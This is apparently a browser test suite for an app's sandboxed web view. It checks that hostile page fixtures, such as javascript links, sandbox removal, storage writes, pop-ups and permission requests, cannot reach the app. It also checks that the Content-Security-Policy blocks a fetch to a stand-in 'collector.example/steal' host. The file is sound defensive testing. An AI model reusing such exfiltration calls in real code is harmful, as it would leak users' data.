// Hostile pages in the in-app web view: each fixture stands where a packaged page would be (with
// the bridge the build gives packaged pages) and tries one way of reaching the app. None may
// change the app's title, storage or window, lift its sandbox, run a second copy of the app,
// show a modal, download a file, open a window or use a permission the app holds.
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { describe, it } from 'node:test';

import { withWebViewBridge } from '../scripts/lib/webViewBridge.mjs';
import { phone } from './browser.mjs';
import { baseUrl, sharedBrowser, visiblePage } from './support.mjs';

const websiteRoute = '/website_1652270917_8b38d97ef6';
const packagedFolder = `downloaded_assets${websiteRoute}`;
const packagedPage = `${websiteRoute}?url=${encodeURIComponent(`${packagedFolder}/index.html`)}`;
const pingOrigin = 'https://127.0.0.1:18443';
const sandbox = 'allow-scripts allow-forms';

const fixture = (name) => readFileSync(new URL(`./fixtures/hostile/${name}.html`, import.meta.url), 'utf8');

const browser = sharedBrowser();

async function openFixture(name) {
  const context = await browser.newContext(phone);
  await context.grantPermissions(['geolocation', 'clipboard-read', 'clipboard-write'], { origin: baseUrl });
  await context.setGeolocation({ latitude: 52.1, longitude: 4.3 });
  const seen = { pings: 0, dialogs: [], downloads: [], pages: [], frameUrls: [], siteRequests: [] };
  await context.route(`${pingOrigin}/**`, (route) => {
    seen.pings += 1;
    return route.fulfill({ status: 200, contentType: 'application/json', body: '{"isEnabled":true}' });
  });
  await context.route(`**/${packagedFolder}/index.html`, (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: withWebViewBridge(fixture(name)) }),
  );
  await context.route(`**/${packagedFolder}/update.apk`, (route) =>
    route.fulfill({ status: 200, contentType: 'application/vnd.android.package-archive', body: 'PK' }),
  );
  await context.route('https://tidewaterpixel.com/**', (route) => {
    seen.siteRequests.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<!doctype html><h1>Publisher</h1>' });
  });
  context.on('page', (opened) => seen.pages.push(opened));
  const page = await context.newPage();
  seen.pages.length = 0;
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('download', (download) => seen.downloads.push(download.suggestedFilename()));
  page.on('framenavigated', (frame) => {
    if (frame !== page.mainFrame()) seen.frameUrls.push(frame.url());
  });
  await page.goto(new URL(packagedPage, baseUrl).href);
  const frame = visiblePage(page, 'Web view page').frameLocator('iframe');
  await frame.getByRole('heading', { name: 'Hostile page' }).waitFor();
  const before = await appState(page);
  return { context, page, frame, seen, before };
}

const appState = (page) =>
  page.evaluate(() => ({
    title: document.title,
    url: window.location.href,
    storage: Object.fromEntries(Object.entries(window.localStorage)),
    cookie: document.cookie,
    sandboxes: [...document.querySelectorAll('iframe')].map((frame) => frame.getAttribute('sandbox')),
    isTaken: document.querySelector('iframe[data-taken]') !== null,
  }));

const appAddress = (url) => {
  const parsed = new URL(url);
  return (
    parsed.origin === new URL(baseUrl).origin &&
    !parsed.pathname.startsWith('/downloaded_assets/') &&
    !parsed.pathname.endsWith('_error_page.html')
  );
};

const errorHeading = 'This page could not be loaded';

/** Waits until the fixture's own log matches. */
async function logMatches(frame, pattern, timeoutMs = 10_000) {
  const deadline = Date.now() + timeoutMs;
  let text = '';
  while (Date.now() < deadline) {
    text = (await frame.locator('#log').textContent({ timeout: timeoutMs })) ?? '';
    if (pattern.test(text)) return text;
    await new Promise((resolve) => setTimeout(resolve, 100));
  }
  assert.fail(`the page's log "${text}" does not match ${pattern}`);
}

// Per fixture: what the test does in it, and what it checks beyond the common checks.
const cases = [
  [
    'javascript-link',
    async (app) => {
      const { frame } = app;
      await frame.locator('#attack').click();
      // Chromium may not run the link at all in the sandbox; if it does, the parent is closed to it.
      await app.page.waitForTimeout(1000);
      assert.match((await frame.locator('#log').textContent()) ?? '', /^(|blocked: SecurityError)$/);
    },
  ],
  [
    'sandbox-removal',
    async ({ frame }) => {
      await logMatches(frame, /^blocked: /);
    },
  ],
  [
    'storage-write',
    async ({ frame }) => {
      await logMatches(frame, /^0: blocked \w+\n1: blocked \w+\n2: blocked/);
    },
  ],
  [
    'own-address',
    async ({ frame }) => {
      await frame.locator('#attack').click();
      await frame.getByRole('heading', { name: errorHeading }).waitFor();
    },
  ],
  // A refresh is no navigation the page's bridge can hand over: the frame may load the app's
  // address (here Chromium refuses it, the opaque frame counting as a public page), and the app,
  // finding itself framed, does not start (the common checks: one ping).
  [
    'own-address-refresh',
    async ({ page, seen }) => {
      const deadline = Date.now() + 10_000;
      while (!seen.frameUrls.some((url) => !url.includes('/downloaded_assets/')) && Date.now() < deadline) {
        await page.waitForTimeout(100);
      }
      assert.ok(
        seen.frameUrls.some((url) => !url.includes('/downloaded_assets/')),
        JSON.stringify(seen.frameUrls),
      );
      await page.waitForTimeout(2000);
    },
    { mayLoadAppAddress: true },
  ],
  [
    'alert',
    async ({ frame }) => {
      await logMatches(frame, /^asked: null, confirmed: false$/);
    },
  ],
  [
    'download',
    async ({ frame, page }) => {
      await frame.locator('#attack').click();
      await page.waitForTimeout(1000);
    },
  ],
  [
    'window-open',
    async ({ frame, page, seen }) => {
      await logMatches(frame, /^opened: (null|SecurityError)$/);
      await frame.locator('#attack').click();
      // The link goes through the link handling: an https link opens in the web view itself.
      await frame.getByRole('heading', { name: 'Publisher' }).waitFor();
      await page.waitForTimeout(500);
      assert.deepEqual(
        seen.siteRequests.filter((url) => url.includes('popup-script')),
        [],
      );
    },
  ],
  [
    'top-navigation',
    async ({ frame, page }) => {
      await logMatches(frame, /kestrunV3:\/\/about: /);
      await page.waitForTimeout(1000);
    },
  ],
  [
    'permission',
    async ({ frame }) => {
      const log = await logMatches(frame, /geolocation: .*\n.*clipboard: |clipboard: .*\n.*geolocation: /);
      assert.match(log, /geolocation: refused 1/);
      assert.match(log, /clipboard: refused NotAllowedError/);
    },
  ],
];

describe('hostile pages in the web view do not reach the app', () => {
  for (const [name, attack, { mayLoadAppAddress = false } = {}] of cases) {
    it(name, async () => {
      const app = await openFixture(name);
      try {
        await attack(app);
        const after = await appState(app.page);
        assert.deepEqual(after, app.before, 'title, address, storage, cookies and the frame’s sandbox are unchanged');
        assert.deepEqual(after.sandboxes, [sandbox]);
        assert.deepEqual(app.seen.dialogs, [], 'no modal over the app');
        assert.deepEqual(app.seen.downloads, [], 'no download');
        assert.deepEqual(app.seen.pages, [], 'no new window');
        if (!mayLoadAppAddress) {
          assert.deepEqual(
            app.seen.frameUrls.filter(appAddress),
            [],
            'the app’s own address is never loaded in the web view',
          );
        }
        assert.equal(app.seen.pings, 1, 'one launch, one ping');
      } finally {
        await app.context.close();
      }
    });
  }
});

describe('the browser build’s Content-Security-Policy', () => {
  it('keeps a script of the app’s page from sending to a host the app does not use', async () => {
    const context = await browser.newContext(phone);
    try {
      const page = await context.newPage();
      await page.goto(new URL('/', baseUrl).href);
      const sent = await page.evaluate(() =>
        fetch('https://collector.example/steal').then(
          () => 'sent',
          (error) => error.name,
        ),
      );
      assert.equal(sent, 'TypeError');
      // The report reaches the test through the page's event, a little after the refusal.
      const violations = [];
      for (let waited = 0; violations.length === 0 && waited < 3000; waited += 100) {
        await page.waitForTimeout(100);
        violations.push(...browser.takeViolations());
      }
      assert.deepEqual(
        violations.map(({ directive, blocked }) => [directive, blocked]),
        [['connect-src', 'https://collector.example/steal']],
      );
    } finally {
      await context.close();
    }
  });
});
